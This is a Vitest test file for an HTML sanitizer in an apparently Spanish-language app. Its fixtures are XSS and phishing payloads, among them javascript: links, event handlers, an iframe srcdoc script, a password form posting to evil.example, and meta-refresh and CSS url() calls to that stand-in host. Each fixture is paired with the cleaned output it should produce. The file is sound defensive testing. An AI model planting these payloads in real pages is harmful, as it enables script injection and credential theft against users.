// happy-dom lets DOMPurify keep frames, style sheets and some handlers: only jsdom shows what
// a browser would keep.
// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeServerHtml } from './serverHtmlPolicy';

const payloads: Array<[string, string, string]> = [
  [
    'an image map',
    '<img src="https://img.example/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.example/"></map>',
    '<img src="https://img.example/m.png">',
  ],
  [
    'a form with a password',
    '<form action="https://evil.example/robar" method="post"><p>Confirma tu cuenta</p><input type="password" name="clave"><button formaction="https://evil.example/">Entrar</button><select><option>a</option></select><textarea>t</textarea></form>',
    '<p>Confirma tu cuenta</p>',
  ],
  ['a style sheet', '<style>ion-app { display: none }</style><p>Texto</p>', '<p>Texto</p>'],
  [
    'links inside an SVG',
    '<svg><a href="https://evil.example/">toca</a></svg><svg><a xlink:href="https://evil.example/"><text>toca</text></a></svg>',
    '',
  ],
  [
    'javascript: and data: links',
    '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="data:text/html,<b>x</b>">c</a>',
    '<a>a</a><a>b</a><a>c</a>',
  ],
  [
    'links to other schemes and places',
    '<a href="tel:+51999">t</a><a href="/inicio">r</a><a href="#arriba">h</a>',
    '<a>t</a><a>r</a><a>h</a>',
  ],
  [
    'a link with a target',
    '<a href="https://fyrnel.example/guia" target="_top" formaction="https://evil.example/">guía</a>',
    '<a href="https://fyrnel.example/guia">guía</a>',
  ],
  [
    'event handlers',
    '<img src="https://img.example/a.png" onerror="alert(1)"><p onclick="alert(2)" onmouseover="x()">p</p><details open ontoggle="alert(3)">d</details>',
    '<img src="https://img.example/a.png"><p>p</p>d',
  ],
  [
    'a frame with srcdoc',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>después</p>',
    '<p>después</p>',
  ],
  [
    'what loads, redirects or embeds',
    '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><object data="x"></object><embed src="x"><script>alert(1)</script>',
    '',
  ],
  [
    'styles that leave their box',
    '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;margin-left:-999px;transform:translateY(-500px);color:red;text-align:center">p</p>',
    '<p style="color: red; text-align: center;">p</p>',
  ],
  [
    'styles that fetch or compute',
    '<span style="background:url(https://evil.example/x.png);color:expression(alert(1));background-color:var(--ion-color-primary)">e</span>',
    '<span>e</span>',
  ],
  [
    'addresses without a scheme, which take the page’s own',
    '<a href="//evil.example/x">a</a><img src="//evil.example/p.png" alt="p">',
    '<a>a</a><img alt="p">',
  ],
  [
    'pictures chosen by srcset',
    '<img src="https://img.example/a.png" srcset="https://evil.example/x.png 2x"><picture><source srcset="https://evil.example/y.png"><img src="https://img.example/b.png"></picture>',
    '<img src="https://img.example/a.png"><img src="https://img.example/b.png">',
  ],
  [
    'font sizes and line heights beyond reading',
    '<p style="font-size:300px;line-height:2000px">a</p><p style="font-size:1px;line-height:0.1">b</p><p style="font-size:10em;line-height:50">c</p><span style="font-size:1000%;line-height:900%">d</span><span style="font-size:48pt;line-height:1in">e</span>',
    '<p style="font-size: 32px; line-height: 48px;">a</p><p style="font-size: 10px; line-height: 1;">b</p><p style="font-size: 32px; line-height: 3;">c</p><span style="font-size: 32px; line-height: 3;">d</span><span style="font-size: 32px; line-height: 48px;">e</span>',
  ],
  [
    'sizes that are no plain length',
    '<p style="font-size:calc(1000px * 5);line-height:max(10px, 5000px);color:red">p</p><span style="font-size:larger">l</span>',
    '<p style="color: red;">p</p><span>l</span>',
  ],
  [
    'lengths relative to the screen, also inside calc()',
    '<p style="font-size:calc(100vw * 50);line-height:10dvh;text-decoration:underline 100vh;color:red">p</p><span style="font-size:5vmax;text-decoration:underline 3svh">s</span>',
    '<p style="color: red;">p</p><span>s</span>',
  ],
  [
    "names the app's own rules and tools read",
    '<p class="ion-page" id="main" name="x" data-x="1" aria-hidden="true" role="dialog" tabindex="0">p</p>',
    '<p>p</p>',
  ],
];

const richText: Array<[string, string]> = [
  ['paragraphs and emphasis', '<p>Tu asesor renueva tu rutina al terminar cada <b>fase</b>.</p>'],
  ['lists', '<ul><li>Arroz por <i>quinua</i></li></ul><ol><li><strong>Pollo</strong></li></ol>'],
  ['a web link', '<p><a href="https://demo.fyrnel.pe/blog/proteina">Más sobre la proteína</a></p>'],
  [
    'colours and alignment',
    '<p style="color: rgb(255, 0, 0); font-weight: bold; text-align: center;">Hola</p><font color="red">f</font>',
  ],
  [
    'pictures',
    '<img src="https://img.example/agua.png" alt="Agua"><img src="data:image/png;base64,iVBORw0KGgo=">',
  ],
  ['tables', '<table><tbody><tr><td colspan="2">b</td></tr></tbody></table>'],
  ['line breaks in the text', '<p>Mezclar</p>\n\n*Hornear<br>*Servir'],
  [
    'readable sizes',
    '<h2 style="font-size: 20px; line-height: 1.5;">Título</h2><p style="line-height: normal;">p</p>',
  ],
];

describe('the server HTML policy', () => {
  it.each(payloads)('keeps only the rich text of %s', (_, payload, kept) => {
    expect(sanitizeServerHtml(payload)).toBe(kept);
  });

  it.each(richText)('keeps %s as it is', (_, html) => {
    expect(sanitizeServerHtml(html)).toBe(html);
  });

  it('takes the body of a whole document', () => {
    expect(
      sanitizeServerHtml('<html><head><title>t</title></head><body><p>a</p></body></html>'),
    ).toBe('<p>a</p>');
  });
});
